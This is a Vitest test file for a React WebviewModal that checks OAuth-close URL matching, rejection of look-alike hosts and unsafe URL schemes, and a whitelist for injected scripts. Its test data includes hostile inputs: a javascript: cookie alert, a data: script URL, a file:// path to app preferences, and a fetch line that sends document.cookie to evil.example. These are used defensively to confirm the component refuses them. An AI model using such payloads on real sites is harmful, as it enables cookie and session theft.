import React from 'react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { act, fireEvent, render, screen } from '@testing-library/react';
import type { WebViewProps } from '../../../platform/webView';
import { viewStore } from '../../../stores/viewStore';
import { WEB_SCRIPTS } from './webScripts';
import { LOADING_RELEASE_MS, SCRIPT_DELAY_MS, WebviewModal, type WebviewParams } from './WebviewModal';

// the web view the modal drives: it keeps what it was given and reports what a test tells it to
const page = vi.hoisted(() => ({
  props: null as WebViewProps | null,
  goBack: (() => {}) as () => void,
  injectJavaScript: (() => {}) as (script: string) => void,
}));

vi.mock('../../../platform/webView', async () => {
  const { createElement, forwardRef, useImperativeHandle } = await import('react');
  const { View } = await import('react-native');
  return {
    appOrigin: () => 'http://127.0.0.1:4000',
    WebView: forwardRef(function FakeWebView(props: WebViewProps, ref) {
      page.props = props;
      useImperativeHandle(ref, () => ({
        goBack: () => page.goBack(),
        injectJavaScript: (script: string) => page.injectJavaScript(script),
      }));
      return createElement(View, { testID: props.testID });
    }),
  };
});

const navigation = { goBack: vi.fn(), navigate: vi.fn() };
const onClose = vi.fn();
const goBackInPage = vi.fn();
const injected = vi.fn();

beforeEach(() => {
  vi.useFakeTimers();
  page.goBack = goBackInPage;
  page.injectJavaScript = injected;
});
afterEach(() => {
  page.props = null;
  vi.clearAllMocks();
  vi.useRealTimers();
});

function open(params: WebviewParams) {
  return render(
    <WebviewModal
      route={{ params: { url: 'https://partner.example/start', onClose, ...params } }}
      navigation={navigation}
    />,
  );
}
const reach = (url: string, canGoBack = true) => act(() => page.props!.onNavigationStateChange!({ url, canGoBack }));
const pressBack = () => act(() => fireEvent.click(screen.getByTestId('backButton')));

describe('WebviewModal closing address', () => {
  it.each([
    ['oauth-complete', 'https://partner.example/sign-in/oauth-complete?code=abc'],
    ['oauth-complete', 'https://partner.example/oauth-complete/'],
    ['https://partner.example/oauth-complete', 'https://partner.example/oauth-complete#done'],
  ])('closes once when %s is reached at %s', (onUrlClose, url) => {
    open({ onUrlClose });
    reach(url);
    reach(url);
    expect(navigation.goBack).toHaveBeenCalledTimes(1);
    expect(onClose).toHaveBeenCalledTimes(1);
    expect(navigation.goBack.mock.invocationCallOrder[0]).toBeLessThan(onClose.mock.invocationCallOrder[0]);
  });

  it.each([
    ['oauth-complete', 'https://evil.example/login?next=/oauth-complete'],
    ['oauth-complete', 'https://evil.example/#/oauth-complete'],
    ['oauth-complete', 'https://oauth-complete.evil.example/start'],
    ['oauth-complete', 'https://evil.example/oauth-complete-now'],
    ['https://partner.example/oauth-complete', 'https://partner.example.evil.example/oauth-complete'],
    ['https://partner.example/oauth-complete', 'http://partner.example/oauth-complete'],
  ])('stays open for a look-alike of %s (%s), and back goes back in the page', (onUrlClose, url) => {
    open({ onUrlClose });
    reach(url);
    expect(navigation.goBack).not.toHaveBeenCalled();
    pressBack();
    expect(goBackInPage).toHaveBeenCalledTimes(1);
    expect(navigation.goBack).not.toHaveBeenCalled();
    expect(onClose).not.toHaveBeenCalled();
  });

  it.each([
    ['before any navigation report', {}, null],
    ['on the first page', {}, false],
    ['with page navigation switched off, after following links', { disableWebviewNavigation: true }, true],
  ] as const)('back closes the modal %s', (_, params, canGoBack) => {
    open(params);
    if (canGoBack !== null) reach('https://partner.example/next', canGoBack);
    pressBack();
    expect(goBackInPage).not.toHaveBeenCalled();
    expect(navigation.goBack).toHaveBeenCalledTimes(1);
    expect(onClose).toHaveBeenCalledTimes(1);
  });
});

describe('WebviewModal addresses', () => {
  it.each([
    'javascript:alert(document.cookie)',
    'data:text/html,<script>parent.postMessage(1, "*")</script>',
    'file:///data/data/app/shared_prefs.xml',
    'intent://scan/#Intent;scheme=zxing;end',
    'http://127.0.0.1:4000/__gallery',
    '/faq',
  ])('opens nothing for %s and says so; back still closes', (url) => {
    const spy = vi.spyOn(viewStore.notification, 'presentLoading');
    open({ url, title: 'Page' });
    expect(screen.queryByTestId('webview')).toBeNull();
    expect(page.props).toBeNull();
    expect(screen.getByTestId('webview-refused').textContent).toBe('Error loading file');
    expect(spy).not.toHaveBeenCalled();
    pressBack();
    expect(navigation.goBack).toHaveBeenCalledTimes(1);
  });

  it('opens a page of another origin as given', () => {
    open({ url: 'http://127.0.0.1:4100/chart?m=weight' });
    expect(page.props?.url).toBe('http://127.0.0.1:4100/chart?m=weight');
  });
});

describe('WebviewModal scripts and overlay', () => {
  const webScript = { url: 'partner.example/login', script: 'hideGoogleSignIn' };

  it('runs its own script a moment after a page under the rule is reached, and nowhere else', () => {
    open({ webScript });
    reach('https://partner.example/login/start');
    act(() => vi.advanceTimersByTime(SCRIPT_DELAY_MS - 1));
    expect(injected).not.toHaveBeenCalled();
    act(() => vi.advanceTimersByTime(1));
    expect(injected).toHaveBeenCalledExactlyOnceWith(WEB_SCRIPTS.hideGoogleSignIn);

    for (const url of [
      'http://partner.example/login',
      'https://partner.example.evil.example/login',
      'https://partner.example/loginx',
      'https://evil.example/?to=partner.example/login',
    ]) {
      reach(url);
    }
    // a page under the rule that is left before the delay gets nothing either
    reach('https://partner.example/login');
    reach('https://evil.example/');
    act(() => vi.advanceTimersByTime(SCRIPT_DELAY_MS * 4));
    expect(injected).toHaveBeenCalledTimes(1);
  });

  it('never runs a script that is not one of its own', () => {
    open({ webScript: { url: webScript.url, script: 'fetch("https://evil.example/?c="+document.cookie)' } });
    reach('https://partner.example/login');
    act(() => vi.advanceTimersByTime(SCRIPT_DELAY_MS * 4));
    expect(injected).not.toHaveBeenCalled();
  });

  it('lets the loading overlay go when the page never finishes and when the modal closes mid-load', () => {
    const { unmount } = open({});
    act(() => page.props!.onLoadStart!());
    expect(viewStore.notification.loadingIndicatorVisible).toBe(true);
    act(() => vi.advanceTimersByTime(LOADING_RELEASE_MS + 500));
    expect(viewStore.notification.loadingIndicatorVisible).toBe(false);

    act(() => page.props!.onLoadStart!());
    unmount();
    act(() => vi.advanceTimersByTime(500));
    expect(viewStore.notification.loadingIndicatorVisible).toBe(false);
  });
});
